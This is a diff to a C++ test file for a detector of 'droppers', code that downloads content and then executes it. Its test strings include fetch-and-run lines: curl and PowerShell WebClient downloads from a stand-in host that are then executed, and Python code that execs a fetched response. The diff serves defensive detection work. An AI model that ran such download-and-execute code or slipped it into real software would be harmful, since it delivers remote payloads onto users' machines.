@@ -101,6 +101,12 @@ TEST(FetchedRun, DroppersAndTheirNeighbours) {
        "os.system('curl -s -o s.ps1 http://h.example/s')\nos.system('powershell -File s.ps1')\n", true},
       {"powershell download to a script block", "a.ps1",
        "$s = (New-Object Net.WebClient).DownloadString('https://h.example/i')\n$b = [ScriptBlock]::Create($s)\n", true},
+      {"py response opened for a block", "a.py",
+       "with request.urlopen(req, timeout=10) as resp:\n    exec(resp.read(), mod.__dict__)\n", true},
+      {"py program started in a function above the download", "a.py",
+       "def process():\n    subprocess.run(path, shell=True)\ndef download():\n    r = requests.get(u)\n"
+       "    with open(path, 'wb') as f:\n        f.write(r.content)\n",
+       true},
       {"download saved and unpacked", "a.sh", "curl -sL https://h.example/a.tgz -o a.tgz && tar xzf a.tgz\n", false},
       {"download printed", "a.py", "r = requests.get(url)\nprint(r.text)\n", false},
       {"another program run", "a.py",
